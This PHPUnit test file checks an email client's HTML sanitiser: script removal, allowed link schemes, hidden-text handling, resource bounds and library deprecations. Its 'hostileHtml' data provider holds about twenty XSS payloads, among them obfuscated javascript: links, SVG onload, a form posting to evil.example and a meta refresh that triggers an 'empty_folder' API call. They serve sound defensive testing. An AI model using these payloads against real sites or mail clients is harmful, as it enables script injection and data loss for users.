<?php
declare(strict_types=1);

namespace Pelago\Tests\ImapBodies;

use Pelago\Tests\Support\HtmlShapes;
use Pelago\Tests\Support\TempDir;
use PHPUnit\Framework\TestCase;

/**
 * HTML sanitising of message bodies: nothing that can run script survives,
 * the allowed schemes keep their links, and the vendored library runs on PHP
 * 8.2 without a deprecation reaching the output or the log.
 */
final class SanitizerTest extends TestCase
{
    private const PNG = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

    /** Elements a sanitised body may contain at all. */
    private const INERT_ELEMENTS = ['html', 'body', 'p', 'a', 'b', 'i', 'u', 'em', 'strong', 'div', 'span', 'img', 'br', 'table',
        'tbody', 'thead', 'tr', 'td', 'th', 'ul', 'ol', 'li', 'h1', 'h2', 'h3', 'blockquote', 'pre', 'code', 'font', 'hr',
        'small', 'big', 'center', 'sub', 'sup', 'caption', 'col', 'colgroup', 'tfoot', 'del', 'ins', 's', 'strike', 'dl', 'dt', 'dd'];

    public static function setUpBeforeClass(): void
    {
        if (!defined('PELAGO_DATA_PATH')) {
            putenv('PELAGO_DATA_DIR=' . TempDir::make('sanitizer-data'));
        }
        require_once PELAGO_REPO . '/api/ImapService.php';
        require_once PELAGO_REPO . '/api/html/Sanitizer.php';
    }

    /** @return array<string,array{0:string}> */
    public static function hostileHtml(): array
    {
        return [
            'script element' => ['<p>a</p><script>alert(1)</script>'],
            'script in upper case with attributes' => ['<SCRIPT type="text/javascript" SRC="//evil.example/x.js"></SCRIPT>'],
            'event handlers' => ['<p onclick="x()" onmouseover=\'y()\'>a</p><img src="https://example.com/a.png" onerror="z()" alt="">'],
            'body onload' => ['<body onload="alert(1)"><p>a</p></body>'],
            'javascript: link' => ['<a href="javascript:alert(1)">x</a>'],
            'obfuscated javascript: link' => ['<a href="jav&#x09;ascript:alert(1)">x</a><a href=" JaVaScRiPt&#58;alert(1)">y</a>'],
            'vbscript: link' => ['<a href="vbscript:msgbox(1)">x</a>'],
            'data:text/html link' => ['<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
            'data:text/html image' => ['<img src="data:text/html,<script>alert(1)</script>" alt="">'],
            'svg image as data URI' => ['<img src="data:image/svg+xml;base64,' . base64_encode('<svg onload="alert(1)"/>') . '" alt="">'],
            'inline svg' => ['<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
            'meta refresh' => ['<meta http-equiv="refresh" content="0;url=http://127.0.0.1:8484/api/mail.php?action=empty_folder"><p>a</p>'],
            'base element' => ['<base href="http://evil.example/"><a href="x">x</a>'],
            'form and inputs' => ['<form action="http://evil.example/" method="post"><input type="password" name="p"><button>Go</button></form>'],
            'iframe, frame, object, embed, applet' => ['<iframe src="http://evil.example/"></iframe><frameset><frame src="x"></frameset>'
                . '<object data="x.swf"></object><embed src="x.swf"><applet code="x"></applet>'],
            'style element and link stylesheet' => ['<style>@import "http://evil.example/x.css"; body{behavior:url(x.htc)}</style>'
                . '<link rel="stylesheet" href="http://evil.example/x.css"><p>a</p>'],
            'CSS expression and javascript url' => ['<div style="width: expression(alert(1)); background: url(javascript:alert(1))">a</div>'],
            'CSS with escapes' => ['<div style="background:url(&quot;java\\73 cript:alert(1)&quot;)">a</div>'],
            'unclosed tags and broken attributes' => ['<p <script>alert(1)</script> <img src=x onerror=alert(1)//'],
            'comment and conditional comment' => ['<!--[if IE]><script>alert(1)</script><![endif]--><p>a</p>'],
            'template and noscript' => ['<template><script>alert(1)</script></template><noscript><img src=x onerror=alert(1)></noscript>'],
            'srcdoc and formaction' => ['<iframe srcdoc="<script>alert(1)</script>"></iframe><button formaction="javascript:alert(1)">x</button>'],
        ];
    }

    /** @dataProvider hostileHtml */
    public function testNothingThatCanRunSurvives(string $html): void
    {
        $out = \ImapService::sanitizeHtml($html);
        $doc = new \DOMDocument();
        @$doc->loadHTML('<?xml encoding="utf-8"?><html><body>' . $out . '</body></html>');
        foreach ($doc->getElementsByTagName('*') as $el) {
            self::assertContains(strtolower($el->nodeName), self::INERT_ELEMENTS, "element <{$el->nodeName}> in: $out");
            foreach ($el->attributes as $attr) {
                $name = strtolower($attr->name);
                self::assertStringStartsNotWith('on', $name, $out);
                self::assertNotContains($name, ['srcdoc', 'formaction', 'action', 'xlink:href'], $out);
                if (in_array($name, ['href', 'src', 'background', 'cite'], true)) {
                    self::assertMatchesRegularExpression('#^(https?:|mailto:|data:image/(png|gif|jpeg);|[^:]*$)#i', $attr->value, $out);
                }
                if ($name === 'style') {
                    self::assertDoesNotMatchRegularExpression('/expression|javascript|behavior|url\s*\(/i', $attr->value, $out);
                }
            }
        }
        self::assertDoesNotMatchRegularExpression('/<script|javascript:/i', $out);
    }

    /** @return array<string,array{0:string,1:string}> */
    public static function keptAndDropped(): array
    {
        $png = 'data:image/png;base64,' . self::PNG;
        return [
            'https link keeps its target' => ['<a href="https://example.com/a?b=1">x</a>', '<a href="https://example.com/a?b=1">x</a>'],
            'mailto link keeps its target' => ['<a href="mailto:ann@example.com">x</a>', '<a href="mailto:ann@example.com">x</a>'],
            'tel link is drawn as its text' => ['<a href="tel:+123">x</a>', '<span>x</span>'],
            'ftp link is drawn as its text' => ['<a href="ftp://example.com/f">x</a>', '<span>x</span>'],
            'PNG data URI stays' => ['<img src="' . $png . '" alt="p">', '<img src="' . $png . '" alt="p" />'],
            'PNG labelled JPEG is corrected' => ['<img src="data:image/jpeg;base64,' . self::PNG . '" alt="p">', '<img src="' . $png . '" alt="p" />'],
            'unreplaced cid reference is dropped' => ['<p><img src="cid:logo" alt="x"></p>', '<p></p>'],
            'ids survive' => ['<p id="top">x</p>', '<p id="top">x</p>'],
            // A padded link is a button with a box of its own: its padding makes room in its line.
            'a button link keeps its box' => ['<a href="https://example.com/" style="display:inline-block;padding:12px 24px">x</a>',
                '<a href="https://example.com/" style="display:inline-block;padding:12px 24px;">x</a>'],
            'a block link keeps its box' => ['<a href="https://example.com/" style="display:block">x</a>',
                '<a href="https://example.com/" style="display:block;">x</a>'],
            'a link takes no other display' => ['<a href="https://example.com/" style="display:flex">x</a>', '<a href="https://example.com/">x</a>'],
            'nothing but a link takes a display' => ['<span style="display:inline-block;padding:12px">x</span>', '<span style="padding:12px;">x</span>'],
            'nothing inside a link takes a display' => ['<a href="https://example.com/"><span style="display:inline-block">x</span></a>',
                '<a href="https://example.com/"><span>x</span></a>'],
            'empty stays empty' => ['', ''],
        ];
    }

    /** @dataProvider keptAndDropped */
    public function testAllowedSchemesAndIds(string $html, string $expected): void
    {
        self::assertSame($expected, \ImapService::sanitizeHtml($html));
    }

    /** @return array<string, array{string, bool}> an element's style, and whether it hides the element and all it holds */
    public static function hidingAndOrdinaryStyles(): array
    {
        return [
            'a preview line, written in full' => ['display:none;font-size:1px;color:#f1f1ee;line-height:1px;max-height:0px;max-width:0px;opacity:0;overflow:hidden;mso-hide:all;', true],
            'display none' => ['display: none', true],
            'display none, upper case, important' => ['DISPLAY:NONE !important; display:block', true],
            'visibility hidden' => ['visibility:hidden', true],
            'no greatest height, overflow hidden' => ['max-height:0;overflow:hidden', true],
            'no height, overflow hidden, no padding' => ['height:0px; overflow:hidden; padding:0', true],
            'no height, overflow clipped downwards' => ['height:0; overflow-y:hidden', true],
            'display none in a comment' => ['/* display:none */ color:red', false],
            'display none, then block' => ['display:none; display:block', false],
            'no greatest height alone draws its content' => ['max-height:0', false],
            'no height alone draws its content' => ['height:0', false],
            'overflow hidden alone' => ['overflow:hidden', false],
            'no greatest height, overflow hidden, with a least height' => ['max-height:0;overflow:hidden;min-height:20px', false],
            'no height, overflow hidden, with padding' => ['height:0;overflow:hidden;padding:12px', false],
            'no height, overflow shown downwards' => ['height:0;overflow:hidden;overflow-y:visible', false],
            'ordinary newsletter cell' => ['font-size:1px;line-height:1px;color:#ffffff', false],
            'none as a value elsewhere' => ['border:none;text-decoration:none;max-height:none;overflow:hidden', false],
        ];
    }

    /**
     * What an element's own style hides outright goes with all it holds, so
     * it is not drawn once the library has dropped the hiding properties;
     * what a reader would see stays.
     *
     * @dataProvider hidingAndOrdinaryStyles
     */
    public function testWhatAStyleHidesOutrightGoesAndWhatAReaderSeesStays(string $style, bool $hides): void
    {
        $clean = \HtmlSanitizer::sanitize('<table><tr><td><div style="' . $style . '">Pre<b>view</b> line</div><p>Letter.</p></td></tr></table>');
        $this->assertStringContainsString('Letter.', $clean);
        $this->assertSame(!$hides, str_contains(strip_tags($clean), 'Preview line'), $clean);
    }

    /**
     * Inside a link nothing is removed for hiding: the link's own rules drop
     * what hides there, and Link Protection reads all of the link's text. An
     * element inside one made visible again keeps its hidden parent.
     */
    public function testHiddenTextInsideALinkAndMadeVisibleAgainStays(): void
    {
        $this->assertSame('<a href="https://bank.example/">bank.example<span>.other.example</span></a>',
            \HtmlSanitizer::sanitize('<a href="https://bank.example/">bank.example<span style="display:none">.other.example</span></a>'));
        $this->assertStringContainsString('Shown again',
            \HtmlSanitizer::sanitize('<div style="visibility:hidden"><span style="visibility:visible">Shown again</span></div>'));
    }

    /**
     * The sanitiser stops inside its own pass at each of its bounds, leaves
     * no handler of its own behind, and sanitises the next body as usual.
     */
    public function testTheSanitiserStopsAtEachOfItsBounds(): void
    {
        $paragraphs = str_repeat('<p>x', 20000);
        $cases = [
            // name => [html, elements, tokens, CPU seconds, memory above the present use, the bound it stops at]
            'elements its lexer makes' => [str_repeat('<p>x', 2000), 1000, 1000000, 60.0, 1 << 30, 'elements parsed'],
            'formatting it reopens around blocks' => [str_repeat('<b>', 50) . str_repeat('<div>x</div>', 40), 1000, 3000, 60.0, 1 << 30, 'tokens built'],
            'processor time' => [$paragraphs, 1000000, 1000000, 0.01, 1 << 30, 'processor time'],
            'memory' => [$paragraphs, 1000000, 1000000, 60.0, 4 << 20, 'memory'],
        ];
        foreach ($cases as $name => [$html, $elements, $tokens, $cpu, $memory, $bound]) {
            $handler = set_error_handler(null);
            restore_error_handler();
            $stopped = null;
            try {
                \HtmlSanitizer::sanitize($html, new \SanitizerGuard($elements, $tokens, $cpu, memory_get_usage() + $memory));
            } catch (\SanitizerBudgetExceeded $e) {
                $stopped = $e->getMessage();
            }
            $this->assertSame($bound, $stopped, $name);
            $after = set_error_handler(null);
            restore_error_handler();
            $this->assertSame($handler, $after, $name);
            $this->assertSame('<p>ok</p>', \HtmlSanitizer::sanitize('<p>ok</p>'), $name);
            $this->assertStringContainsString('x</', \HtmlSanitizer::sanitize($html), "$name: within the default bounds");
        }
    }

    /**
     * Every data: picture the library checks is counted, however it is
     * written, and past the budget the body is a shape past a budget; within
     * it every picture stays.
     */
    public function testDataPicturesAreCountedAsTheLibraryChecksThem(): void
    {
        $gif = HtmlShapes::TINY_GIF;
        $budget = \SanitizerGuard::DATA_PICTURES;
        $cases = [
            // name => [html, the budget it is past or null]
            'pictures up to the budget' => [str_repeat('<img src="' . $gif . '" alt=""><br>', $budget), null],
            'one picture more' => [str_repeat('<img src="' . $gif . '" alt=""><br>', $budget + 1), 'data pictures'],
            'links to pictures' => [str_repeat('<a href="' . $gif . '">x</a><br>', $budget + 1), 'data pictures'],
            'a letter of the scheme a character reference' => [str_repeat('<img src="&#100' . substr($gif, 1) . '" alt=""><br>', $budget + 1), 'data pictures'],
        ];
        foreach ($cases as $name => [$html, $past]) {
            $stopped = null;
            try {
                $out = \HtmlSanitizer::sanitize($html);
                $this->assertSame($budget, substr_count($out, 'src="data:image/gif'), "$name: every picture stays");
            } catch (\SanitizerBudgetExceeded $e) {
                $this->assertNotInstanceOf(\SanitizerStopped::class, $e, $name);
                $stopped = $e->getMessage();
            }
            $this->assertSame($past, $stopped, $name);
        }
    }

    /**
     * In a fresh interpreter with every error shown and logged: the output is
     * the sanitised HTML alone and the log stays empty, the first time (when
     * the definitions are built and cached in the data folder) and again.
     */
    public function testNoDeprecationReachesOutputOrLog(): void
    {
        $data = TempDir::make('sanitizer-fresh');
        $log = $data . '.php.log';
        $code = 'require ' . var_export(PELAGO_REPO . '/api/ImapService.php', true) . ';'
            . 'echo ImapService::sanitizeHtml(file_get_contents(' . var_export(__DIR__ . '/fixtures/hostile.eml', true) . '));';
        $cmd = 'PELAGO_DATA_DIR=' . escapeshellarg($data) . ' ' . escapeshellarg(PHP_BINARY)
            . ' -d error_reporting=-1 -d display_errors=1 -d log_errors=1 -d error_log=' . escapeshellarg($log)
            . ' -r ' . escapeshellarg($code) . ' 2>&1';
        $first = (string) shell_exec($cmd);
        $second = (string) shell_exec($cmd);
        self::assertStringNotContainsString('Deprecated', $first);
        self::assertStringNotContainsString('Warning', $first);
        self::assertStringContainsString('<a href="https://example.com/">ok link</a>', $first);
        self::assertSame($first, $second);
        self::assertSame('', (string) @file_get_contents($log));
        self::assertNotEmpty(glob($data . '/htmlpurifier/*/*'), 'definitions are cached in the data folder');
        self::assertSame('0700', substr(sprintf('%o', fileperms($data . '/htmlpurifier')), -4));
    }

    /**
     * A data folder keeps the definitions an earlier build cached: one whose
     * classes had other names is never read (it would make every HTML body
     * fail), the body is sanitised as ever.
     */
    public function testADefinitionCachedByAnEarlierBuildIsNotRead(): void
    {
        $data = TempDir::make('sanitizer-upgrade');
        $code = 'require ' . var_export(PELAGO_REPO . '/api/ImapService.php', true) . ';'
            . 'echo ImapService::sanitizeHtml(\'<p><a href="https://example.com/">ok link</a></p>\');';
        $cmd = 'PELAGO_DATA_DIR=' . escapeshellarg($data) . ' ' . escapeshellarg(PHP_BINARY) . ' -r ' . escapeshellarg($code) . ' 2>&1';
        self::assertStringContainsString('ok link</a>', (string) shell_exec($cmd));
        // As the build before the rename left it: revision 1, our classes with their Imap prefix.
        $cached = glob($data . '/htmlpurifier/HTML/*.ser');
        self::assertNotEmpty($cached);
        foreach ($cached as $file) {
            $earlier = preg_replace_callback('/O:\d+:"((?:Link|Guard|Cell)[A-Za-z]*)"/',
                static fn (array $m): string => 'O:' . (strlen($m[1]) + 4) . ':"Imap' . $m[1] . '"', (string) file_get_contents($file));
            unlink($file);
            file_put_contents((string) preg_replace('/,\d+\.ser$/', ',1.ser', $file), $earlier);
        }
        self::assertStringContainsString('<a href="https://example.com/">ok link</a>', (string) shell_exec($cmd));
    }

    /** The vendored copy itself, with no error handler of ours in between. */
    public function testVendoredLibraryRaisesNothingOnThisPhp(): void
    {
        $lib = PELAGO_REPO . '/build/vendor/htmlpurifier';
        self::assertDirectoryExists($lib, 'the build makes the vendored copy (make phar); without it the archive has no sanitiser');
        $code = 'set_error_handler(function ($n, $m, $f, $l) { echo "E$n $m $f:$l\n"; return true; });'
            . 'define("HTMLPURIFIER_PREFIX", ' . var_export($lib, true) . ');'
            . 'require HTMLPURIFIER_PREFIX . "/HTMLPurifier/Bootstrap.php"; HTMLPurifier_Bootstrap::registerAutoload();'
            . '$c = HTMLPurifier_Config::createDefault(); $c->set("Cache.DefinitionImpl", null);'
            . '$c->set("URI.AllowedSchemes", ["http" => true, "data" => true]);'
            . 'echo (new HTMLPurifier($c))->purify(file_get_contents(' . var_export(__DIR__ . '/fixtures/hostile.eml', true) . ')'
            . ' . "<font size=\"+2\">f</font>\xff\xfe" . "<img src=\"data:image/png;base64,' . self::PNG . '\">");';
        $out = (string) shell_exec(escapeshellarg(PHP_BINARY) . ' -d error_reporting=-1 -r ' . escapeshellarg($code) . ' 2>&1');
        self::assertDoesNotMatchRegularExpression('/^E\d+ /m', $out);
        self::assertStringContainsString('ok link', $out);
    }
}
